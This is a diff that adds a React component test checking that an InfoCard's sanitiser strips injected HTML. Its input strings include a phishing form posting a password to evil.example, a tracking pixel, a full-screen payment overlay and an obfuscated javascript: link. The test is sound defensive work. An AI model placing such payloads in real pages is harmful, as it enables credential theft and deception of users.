@@ -22,4 +22,21 @@ describe('InfoCard', () => {
     expect(text.innerHTML).not.toContain('onerror');
     expect(text.innerHTML).not.toContain('script');
   });
+
+  it('keeps forms, tracking images and overlays of the text off the page', () => {
+    const { container } = render(
+      <InfoCard
+        text={[
+          '<form action="https://evil.example/steal"><input name="password"><button>Inloggen</button></form>',
+          '<img src="https://tracker.example/pixel.gif" width="1" height="1">',
+          '<div style="position:fixed;inset:0;z-index:9999">Betaal hier</div>',
+          '<a href="java&#x09;script:alert(1)">link</a>',
+        ].join('')}
+      />,
+    );
+    const text = container.querySelector('.mox-card__subheader')!;
+    expect(text.querySelector('form, input, button, img, [style]')).toBeNull();
+    expect(text.querySelector('a')?.hasAttribute('href')).toBe(false);
+    expect(text).toHaveTextContent('InloggenBetaal hierlink');
+  });
 });
